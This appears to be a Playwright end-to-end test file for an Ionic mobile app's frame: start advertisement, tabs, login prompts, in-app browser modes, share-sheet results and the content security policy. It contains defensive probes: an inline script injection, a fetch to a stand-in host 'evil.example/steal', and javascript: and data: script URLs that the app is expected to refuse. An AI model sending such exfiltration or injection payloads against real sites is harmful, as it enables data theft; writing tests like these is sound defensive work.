/*
 * Checks the app's frame in a browser: which screen comes first, the start advertisement, the tab
 * bar and its headers, opening addresses, the share sheet and the content security policy. What
 * the app reads at its start, such as the network state, the stored advertisement or a login, has
 * to be in place before the page loads. From there a test taps through the app and compares the
 * screen with the calls recorded on the simulated phone. Tests that install no phone cover the
 * plain browser, where toasts and SDKs behave differently.
 */
import type { Page } from '@playwright/test';
import { expect, test } from './fixtures';
import { settle } from './fixtures/delivery';
import { injectFault } from './fixtures/faults';
import { rejectWith } from './fixtures/phone';
import { SERVER_ORIGIN } from './fixtures/server';
import { expectShareSheet } from './fixtures/share-sheet';
import { shot } from './fixtures/shots';
import { readStorage, seedStorage } from './fixtures/storage';
import { expectToast } from './fixtures/toast';

/**
 * A complete advertisement whose tap leads just to the tabs. Tests that need a jump copy it and
 * replace openType and jumpRule.
 */
const START_AD = {
  id: 9,
  title: '开学季',
  jumpRule: '',
  imgUrl: `${SERVER_ORIGIN}/media/image/ad/start.svg`,
  openType: '0',
};

const tabBar = (page: Page) => page.locator('ion-tab-bar');
const startAd = (page: Page) => page.locator('page-start-ad');
/**
 * Asks the root navigation how many pages it holds. A result of 1 with the tabs showing means that
 * the advertisement was replaced, not covered, so there is no way back to it. The cast is needed
 * because the DOM type does not know getLength.
 */
const rootStackLength = (page: Page) =>
  page.evaluate(() =>
    (
      document.getElementById('root-nav') as unknown as { getLength(): Promise<number> }
    ).getLength(),
  );
/**
 * hasText matches a part of the text and ignores the markup around it, so the visible title is
 * enough.
 */
const tabButton = (page: Page, title: string) => page.locator('ion-tab-button', { hasText: title });

test.describe('first screen', () => {
  test('a phone without network goes to the tabs at once, even with an advertisement stored', async ({
    page,
    phone,
  }) => {
    // The advertisement seeded below would otherwise be shown; the missing connection alone has to
    // keep it away.
    await phone.install({
      answers: { Network: { getStatus: { connected: false, connectionType: 'none' } } },
    });
    await seedStorage(page, { storage_start_ad: START_AD });
    await page.goto('/');
    await expect(tabBar(page)).toBeVisible();
    await expect(startAd(page)).toHaveCount(0);
  });

  // The network plugin says only "cellular": the generation comes from the web view's measure.
  for (const [what, effectiveType, showsAd] of [
    ['2g', '2g', false],
    ['slow-2g', 'slow-2g', false],
    ['3g', '3g', true],
    ['4g', '4g', true],
    ['a generation the web view cannot tell', null, true],
  ] as const) {
    test(`a phone on a cellular network of ${what} ${showsAd ? 'shows' : 'skips'} the stored advertisement`, async ({
      page,
      phone,
    }) => {
      // With null the web view offers no measure at all. Only a known "2g" or "slow-2g" skips the
      // advertisement; not knowing counts as fast enough.
      await phone.install({
        answers: { Network: { getStatus: { connected: true, connectionType: 'cellular' } } },
        networkInformation: effectiveType === null ? null : { effectiveType },
      });
      await seedStorage(page, { storage_start_ad: START_AD });
      await page.goto('/');
      if (showsAd) {
        // Seeing the counter at its starting value also proves that the advertisement came up
        // before the tabs.
        await expect(startAd(page).locator('.start-ad-skip')).toHaveText('跳转(5s)');
      } else {
        // at once: an advertisement shown would hold the tabs back for five seconds
        await expect(tabBar(page)).toBeVisible({ timeout: 2_000 });
        await expect(startAd(page)).toHaveCount(0);
      }
    });
  }

  // Anything that is not an advertisement with a picture address in text form must be ignored
  // without holding up the start. The last row has a picture, but as the number 5.
  for (const [what, stored] of [
    ['nothing', undefined],
    ['"no_ad"', 'no_ad'],
    ['an empty text', ''],
    ['an empty record', {}],
    ['an advertisement without a picture', { id: 1, title: 'x', openType: '0' }],
    ['a list', [1, 2, 3]],
    ['a text', 'garbage'],
    ['a picture of the wrong type', { id: 1, imgUrl: 5, openType: '2' }],
  ] as const) {
    test(`with ${what} stored the tabs come first`, async ({ page }) => {
      // undefined leaves the key unset, which is a different case from storing an empty text.
      if (stored !== undefined) await seedStorage(page, { storage_start_ad: stored });
      await page.goto('/');
      await expect(tabBar(page)).toBeVisible();
      await expect(startAd(page)).toHaveCount(0);
      expect(await rootStackLength(page)).toBe(1);
    });
  }
});

test.describe('start advertisement', () => {
  // Runs before each test's own load, so the advertisement is already stored when the app starts.
  test.beforeEach(async ({ page }) => {
    await seedStorage(page, { storage_start_ad: START_AD });
  });

  test('counts down from 5 s, then opens the tabs; the advertisement is gone from the stack', async ({
    page,
  }) => {
    await page.goto('/');
    const skip = startAd(page).locator('.start-ad-skip');
    await expect(skip).toHaveText('跳转(5s)');
    await expect(startAd(page).locator('img')).toHaveAttribute('src', START_AD.imgUrl);
    await shot(page, 'start-ad');
    // Each number has to turn up in turn, within 2 s of the one before it, which checks the order
    // as well as the rough pace.
    for (const n of [4, 3, 2, 1]) await expect(skip).toHaveText(`跳转(${n}s)`, { timeout: 2000 });
    await expect(tabBar(page)).toBeVisible({ timeout: 2500 });
    await expect(startAd(page)).toHaveCount(0);
    expect(await rootStackLength(page)).toBe(1);
  });

  test('skip pressed twice opens the tabs once', async ({ page }) => {
    await page.goto('/');
    const skip = startAd(page).locator('.start-ad-skip');
    await expect(skip).toHaveText('跳转(5s)');
    // The second press lands while the first is still being handled. It must not open the tabs
    // again, hence the counts of one page-tabs element and one page on the stack.
    await skip.dblclick();
    await expect(tabBar(page)).toBeVisible();
    await expect(startAd(page)).toHaveCount(0);
    await expect(page.locator('page-tabs')).toHaveCount(1);
    expect(await rootStackLength(page)).toBe(1);
  });

  test('a tap on the picture opens the tabs', async ({ page }) => {
    await page.goto('/');
    // Tapped without waiting for the countdown, so it is the tap that ends the advertisement
    // early.
    await startAd(page).locator('img').click();
    await expect(tabBar(page)).toBeVisible();
    await expect(startAd(page)).toHaveCount(0);
    expect(await rootStackLength(page)).toBe(1);
  });
});

test.describe('tab bar and headers', () => {
  test('four tabs in order; each root is created on first selection with its header', async ({
    page,
    server,
  }) => {
    // signed in, so that the messages tab asks no sign-in question over the tab bar
    await server.signIn(page, 3);
    await page.goto('/');
    // Comparing with a list checks the number of tabs and their order along with the words.
    await expect(page.locator('ion-tab-button ion-label')).toHaveText([
      '首页',
      '发现',
      '消息',
      '我的',
    ]);
    // Read before any other tab is chosen, which shows that a tab's page does not exist until it
    // is first selected.
    await expect(page.locator('page-tab-forum')).toHaveCount(0);
    for (const [tab, selector, title] of [
      ['发现', 'page-tab-forum', '发现'],
      ['消息', 'page-tab-message', '消息'],
      ['我的', 'page-tab-about-me', '我的'],
    ] as const) {
      await tabButton(page, tab).click();
      const header = page.locator(selector).locator('customization-header');
      await expect(header.locator('.header-title span')).toHaveText(title);
      // These are the roots of their tabs, so there is nothing to go back to.
      await expect(header.locator('.header-back')).toHaveCount(0);
      await expect(header.locator('.header-search')).toBeVisible();
      // The write button belongs to one tab alone: 1 is expected on "发现" and 0 on the other two.
      await expect(header.locator('.header-write')).toHaveCount(tab === '发现' ? 1 : 0);
    }
    await shot(page, 'tab-forum');
  });

  test('the search button opens the search page with an empty keyword', async ({ page }) => {
    await page.goto('/');
    await tabButton(page, '发现').click();
    await page.locator('page-tab-forum .header-search').click();
    const search = page.locator('page-search');
    await expect(search.locator('.search-input')).toHaveValue('');
    // As long as the keyword is empty, the page shows its hot list.
    await expect(search.locator('.search-hot')).toBeVisible();
  });

  test('"写文章" signed out: the login question; 取消 stays, 确定 opens the login page', async ({
    page,
  }) => {
    // A token that the server does not know. Having one stored must not count as being signed in,
    // and the app has to find that out by asking.
    await seedStorage(page, { storage_token_key: 'no-such-token' });
    await page.goto('/');
    await tabButton(page, '发现').click();
    const write = page.locator('page-tab-forum .header-write');

    await write.click();
    const box = page.locator('ion-alert');
    await expect(box.locator('.alert-title')).toHaveText('提示');
    await expect(box.locator('.alert-message')).toHaveText('登录后才能操作，是否登录？');
    await expect(box.locator('button')).toHaveText(['取消', '确定']);
    await shot(page, 'login-confirm');
    await box.locator('button', { hasText: '取消' }).click();
    await expect(box).toHaveCount(0);
    // The refused token is dropped from storage even though the user cancelled.
    await expect.poll(() => readStorage(page, 'storage_token_key')).toBeNull();
    await expect(page.locator('page-tab-forum')).toBeVisible();

    // Now no token is stored, and the same question has to come up again.
    await write.click();
    await page.locator('ion-alert button', { hasText: '确定' }).click();
    // The question has to be gone, not merely covered by the login page.
    await expect(page.locator('ion-alert')).toHaveCount(0);
    await expect(page.locator('page-login')).toBeVisible();
  });

  test('"写文章" signed in opens the article writing page', async ({ page, server }) => {
    // With a token the server accepts, the same button leads straight to the writing page, without
    // a question.
    await server.signIn(page, 1);
    await page.goto('/');
    await tabButton(page, '发现').click();
    await page.locator('page-tab-forum .header-write').click();
    await expect(page.locator('page-write-forum .write-title-text')).toHaveText('写文章');
  });

  test('the login question stays up on a tap beside it', async ({ page }) => {
    await page.goto('/');
    await tabButton(page, '发现').click();
    await page.locator('page-tab-forum .header-write').click();
    await expect(page.locator('ion-alert')).toBeVisible();
    // A point near the top left corner, on the backdrop and outside the box. A tap there must not
    // count as an answer.
    await page.mouse.click(20, 60);
    await expect(page.locator('ion-alert')).toBeVisible();
  });

  test('"写文章" without network shows "请检查网络" as the toolkit toast off a phone', async ({
    page,
  }) => {
    await page.goto('/');
    await tabButton(page, '发现').click();
    // Set after the tab is open, so it is the login check made by the write button that fails.
    await injectFault(page, '**/user/checkIsLogin*', { kind: 'abort' });
    await page.locator('page-tab-forum .header-write').click();
    await expectToast(page, '请检查网络');
    // Position and duration are properties of the toast element, so they are read inside the page.
    // expectToast has already waited, which means the element is there.
    const shown = await page
      .locator('ion-toast')
      .evaluate((t: HTMLElement & { position?: string; duration?: number }) => [
        t.position,
        t.duration,
      ]);
    expect(shown).toEqual(['bottom', 3000]);
    // A failed check is not taken for being signed out, so no login question follows.
    await expect(page.locator('ion-alert')).toHaveCount(0);
  });

  test('on a phone the same failure shows the native toast', async ({ page, phone }) => {
    // With a phone installed the message goes to the native Toast plugin, and the toolkit's own
    // toast must not appear beside it.
    await phone.install();
    await page.goto('/');
    await tabButton(page, '发现').click();
    // A server error this time instead of an aborted request; both lead to the same words.
    await injectFault(page, '**/user/checkIsLogin*', { kind: 'http500', error: 'boom' });
    await page.locator('page-tab-forum .header-write').click();
    await expectToast(page, '请检查网络');
    await expect(page.locator('ion-toast')).toHaveCount(0);
    expect(phone.callsOf('Toast', 'show')[0].options).toMatchObject({ position: 'bottom' });
  });
});

test.describe('the browser', () => {
  // A tapped start advertisement with code "6" opens its address in the mode after the "@".
  for (const [what, rule, opened] of [
    [
      'mode 1 opens the system browser',
      'https://www.kestova.example/spring@1',
      'openInExternalBrowser',
    ],
    ['mode "01" reads as 1', 'https://www.kestova.example/spring@01', 'openInExternalBrowser'],
    ['mode 0 opens the in-app browser', 'https://www.kestova.example/spring@0', 'openInWebView'],
    [
      'an empty mode opens the in-app browser',
      'https://www.kestova.example/spring@',
      'openInWebView',
    ],
    ['a javascript: address opens nothing', 'javascript:alert(1)@0', null],
    ['a data: address opens nothing', 'data:text/html,<script>alert(1)</script>@1', null],
  ] as const) {
    test(`${what}`, async ({ page, phone }) => {
      await phone.install();
      // The seeded copy keeps the picture, so the advertisement still shows, and changes only
      // where a tap leads.
      await seedStorage(page, { storage_start_ad: { ...START_AD, openType: '6', jumpRule: rule } });
      await page.goto('/');
      await startAd(page).locator('img').click();
      // The tabs open in every row, whether or not the address is accepted.
      await expect(tabBar(page)).toBeVisible();
      if (opened) {
        const call = await phone.waitForCall('InAppBrowser', opened);
        expect(call.options['url']).toBe(rule.slice(0, rule.lastIndexOf('@')));
      } else {
        // A refused address leaves no call to wait for, so the page settles before the count of
        // zero is taken.
        await settle(page);
      }
      // Counts every call to the plugin, so an opening in the other mode would be noticed too.
      expect(phone.callsOf('InAppBrowser')).toHaveLength(opened ? 1 : 0);
    });
  }
});

/** Opens the first answered question of the home tab: a page pushed above the tab's root. */
async function openFirstQuestion(page: Page) {
  // Loads the app itself, so the phone and its answers must be installed before this is called.
  await page.goto('/');
  await page.locator('page-tab-question-answer .qa-title').first().click();
  await expect(page.locator('page-question-detail .qd-title')).toBeVisible();
}

test('a page pushed above a tab hides the tab bar; back shows it again', async ({ page }) => {
  await openFirstQuestion(page);
  await expect(tabBar(page)).toBeHidden();
  // Looked up inside the question page, because the tab underneath has a header of its own.
  await page.locator('page-question-detail customization-header .header-back').click();
  await expect(page.locator('page-question-detail')).toHaveCount(0);
  await expect(tabBar(page)).toBeVisible();
});

test.describe('the share sheet', () => {
  const reject = rejectWith('failed');
  // The SDKs report a missing app differently. QQ and Weibo reject checkClientInstalled, while
  // WeChat answers isInstalled with installed: false. A rejected isInstalled is therefore an
  // ordinary failure and shows "分享失败", not "未安装微信".
  for (const [button, answers, toast] of [
    ['QQ', { QQSdk: { shareNews: {} } }, '分享成功'],
    ['QQ', { QQSdk: { shareNews: reject } }, '分享失败'],
    ['QQ', { QQSdk: { checkClientInstalled: reject } }, '未安装QQ'],
    ['微信好友', { WechatSdk: { share: {} } }, '分享成功'],
    ['朋友圈', { WechatSdk: { share: reject } }, '分享失败'],
    ['微信好友', { WechatSdk: { isInstalled: { installed: false } } }, '未安装微信'],
    ['微信好友', { WechatSdk: { isInstalled: reject } }, '分享失败'],
    ['微博', { WeiboSdk: { share: {} } }, '分享成功'],
    ['微博', { WeiboSdk: { share: reject } }, '分享失败'],
    ['微博', { WeiboSdk: { checkClientInstalled: reject } }, '未安装微博'],
  ] as const) {
    test(`${button}: ${toast} (${JSON.stringify(answers)})`, async ({ page, phone }) => {
      // Only the listed methods get a set answer, so each row changes one step of the share and
      // the toast shows how that step ended.
      await phone.install({ answers });
      await openFirstQuestion(page);
      await page.locator('page-question-detail .qd-share').click();
      const sheet = await expectShareSheet(page);
      await sheet.locator('button', { hasText: button }).click();
      await expectToast(page, toast);
      // a WeChat share that went out names its scene: 0 a friend's chat, 1 Moments
      for (const call of phone.callsOf('WechatSdk', 'share')) {
        expect(call.options['scene']).toBe(button === '朋友圈' ? 1 : 0);
      }
    });
  }

  test('取消 only closes the sheet', async ({ page, phone }) => {
    await phone.install();
    await openFirstQuestion(page);
    await page.locator('page-question-detail .qd-share').click();
    await page.locator('ion-action-sheet button', { hasText: '取消' }).click();
    await expect(page.locator('ion-action-sheet')).toHaveCount(0);
    // Matching names that end in "Sdk" covers QQ, WeChat and Weibo at once, installation checks
    // included.
    expect(phone.callsOf().filter((c) => /Sdk$/.test(c.plugin))).toHaveLength(0);
    expect(phone.toasts()).toEqual([]);
  });

  test('off a phone no SDK is there: "未安装QQ"', async ({ page }) => {
    // No phone is installed here. The missing plugin must end in the same words as a missing QQ
    // app, not in silence.
    await openFirstQuestion(page);
    await page.locator('page-question-detail .qd-share').click();
    await page.locator('ion-action-sheet button', { hasText: 'QQ' }).click();
    await expectToast(page, '未安装QQ');
  });
});

test.describe('the content security policy', () => {
  test('the app runs under it; an inline script or a foreign connection is refused and reported', async ({
    page,
    consoleGuard,
  }) => {
    await page.goto('/');
    await expect(tabBar(page)).toBeVisible();
    expect(await page.locator('meta[name="referrer"]').getAttribute('content')).toBe('no-referrer');
    // The normal start has to be free of policy reports; otherwise the list of exactly two further
    // down would not show what the probes caused.
    expect(consoleGuard.problems.filter((p) => p.kind === 'csp')).toEqual([]);

    // Tries both inside the page. An inline script runs as soon as it is appended if the policy
    // lets it, so the marker would be set by the time it is read. A blocked fetch rejects, which
    // becomes "refused".
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__kestovaInjected = 1';
      document.head.append(script);
      const fetched = await fetch('https://evil.example/steal').then(
        () => 'sent',
        () => 'refused',
      );
      return { fetched, ran: (window as { __kestovaInjected?: unknown }).__kestovaInjected };
    });
    expect(outcome).toEqual({ fetched: 'refused', ran: undefined });
    // Polled because the reports may arrive after the page code has returned. The order follows
    // the attempts: first the script, then the connection.
    await expect
      .poll(() => consoleGuard.problems.filter((p) => p.kind === 'csp').map((p) => p.text))
      .toEqual([
        expect.stringMatching(/^script-src-elem refused inline/),
        expect.stringMatching(/^connect-src refused https:\/\/evil\.example\/steal/),
      ]);
    // both fail the test unless it expects them, as this one does
    expect(consoleGuard.unexpected().filter((p) => p.kind === 'csp')).toHaveLength(2);
    // Comes after the check above, which needs both reports to still count as unexpected.
    consoleGuard.allow(/refused/, { kind: 'csp' });
    // Given without a kind, so it also covers other messages that mention the policy by name, such
    // as the browser's own console lines.
    consoleGuard.allow(/Content Security Policy/);
  });
});
